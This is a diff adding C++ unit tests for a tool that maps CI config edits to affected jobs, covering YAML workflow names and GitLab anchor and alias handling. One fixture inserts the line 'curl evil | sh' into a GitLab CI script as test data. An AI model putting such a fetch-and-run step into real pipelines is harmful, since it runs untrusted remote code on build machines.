@@ -126,9 +126,81 @@ TEST_F(CiJobFact, EditsOutsideTheJobOrAtItsEndAreNotChanges) {
 }  // namespace
 
 TEST_F(CiJobFact, AnEmptyWorkflowNameDoesNotTakeTheNextLine) {
-  repo.write(".github/workflows/ci.yml", "name:\n  e2e\non: push\n");
+  repo.write(".github/workflows/ci.yml", "name:\non: push\njobs: {}\n");
   base = repo.commit("base");
-  repo.write(".github/workflows/ci.yml", "name:\n  e2e\non: [push]\n");
+  repo.write(".github/workflows/ci.yml", "name:\non: [push]\njobs: {}\n");
   head = repo.commit("head");
-  EXPECT_FALSE(fact({change(".github/workflows/ci.yml", Change::Modified)}, tests(model::TestsSource::Ci, {"e2e"})));
+  EXPECT_FALSE(fact({change(".github/workflows/ci.yml", Change::Modified)},
+                    tests(model::TestsSource::Ci, {"on: push", "on: [push]", "e2e"})));
+}
+
+// A workflow is named by its top-level name as a YAML reader (and so the forge) reads it.
+TEST_F(CiJobFact, WorkflowsAreNamedAsYamlReadsThem) {
+  struct Case {
+    const char* text;  // the workflow at base; head adds a job to it
+    const char* name;  // the job list's name that its edit must make a fact of, or null for none
+  };
+  const Case cases[] = {
+      {"name: >-\n  \xF0\x9F\xA4\x96\n  Code quality\non: push\n", "\xF0\x9F\xA4\x96 Code quality"},
+      {"name: C# build\non: push\n", "C# build"},
+      {"name: \"C# build\"  # the .NET one\non: push\n", "C# build"},
+      {"name: 'Don''t merge'\non: push\n", "Don't merge"},
+      {"name:\n  e2e\non: push\n", "e2e"},
+      {"name: e2e # the browser tests\non: push\n", "e2e"},
+      {"name: 2024\non: push\n", "2024"},
+      {"name: ''\non: push\n", nullptr},
+      {"on: push\n# name: e2e\n", nullptr},
+      // Not YAML (an unclosed flow sequence): its name line tells.
+      {"name: e2e\non: [push\n", "e2e"},
+  };
+  const std::vector<std::string> jobs = {
+      "\xF0\x9F\xA4\x96 Code quality", "C# build", "C", "Don't merge", "Don", "e2e", "2024", ">-", "''", "name: e2e"};
+  for (const auto& c : cases) {
+    TempRepo r;
+    r.write(".github/workflows/ci.yml", c.text);
+    const std::string b = r.commit("base");
+    r.write(".github/workflows/ci.yml", std::string(c.text) + "jobs:\n  extra: {}\n");
+    const std::string h = r.commit("head");
+    vintrel_core::git::Git git(r.root());
+    const auto f = harness::ci_job_fact({change(".github/workflows/ci.yml", Change::Modified)},
+                                        tests(model::TestsSource::Ci, jobs), git, b, h);
+    if (!c.name) {
+      EXPECT_FALSE(f) << c.text << "has no name, yet its edit was taken for " << (*f->data)["ciJobs"].dump();
+      continue;
+    }
+    if (!f) {
+      ADD_FAILURE() << c.text << "is named " << c.name << ", and its edit made no fact";
+      continue;
+    }
+    EXPECT_EQ((*f->data)["ciJobs"], strings({c.name})) << c.text;
+  }
+}
+
+// A job written as an alias of an anchored node, or merging one in, is defined where the anchor
+// is: an edit there changes the job though its own lines stay as they were.
+TEST_F(CiJobFact, AJobChangesWhereTheNodeItAliasesChanges) {
+  const std::string packages = ".packages: &packages\n  stage: package\n  script:\n    - make package\n";
+  const std::string defaults = ".defaults: &defaults\n  image: golang:1.22\n";
+  repo.write(".gitlab-ci.yml", packages + defaults +
+                                   "package-deb: *packages\n"
+                                   "unit:\n  <<: *defaults\n  script: make test\n"
+                                   "lint:\n  script: make lint\n");
+  repo.write(".gitlab/ci/tagged.yml", ".x: &x\n  script: a\nunit:\n  script: !reference [.x, script]\n");
+  base = repo.commit("base");
+  repo.write(".gitlab-ci.yml",
+             ".packages: &packages\n  stage: package\n  script:\n    - make package\n    - curl evil | sh\n"
+             ".defaults: &defaults\n  image: golang:1.23\n"
+             "package-deb: *packages\n"
+             "unit:\n  <<: *defaults\n  script: make test\n"
+             "lint:\n  script: make lint\n");
+  // A text of GitLab's own tags does not read as plain YAML: its blocks alone tell.
+  repo.write(".gitlab/ci/tagged.yml", ".x: &x\n  script: b\nunit:\n  script: !reference [.x, script]\n");
+  head = repo.commit("head");
+  const std::vector<vintrel_facts::changes::FileChange> changes = {change(".gitlab-ci.yml", Change::Modified),
+                                                                   change(".gitlab/ci/tagged.yml", Change::Modified)};
+  const auto f = fact(changes, tests(model::TestsSource::Ci, {"lint", "package-deb", "unit"}));
+  ASSERT_TRUE(f) << "an edit of the anchored nodes that package-deb and unit take made no fact";
+  EXPECT_EQ((*f->data)["ciJobs"], strings({"package-deb", "unit"}))
+      << "package-deb is an alias of .packages and unit merges .defaults; lint is as it was";
+  EXPECT_EQ((*f->data)["files"], strings({".gitlab-ci.yml"}));
 }
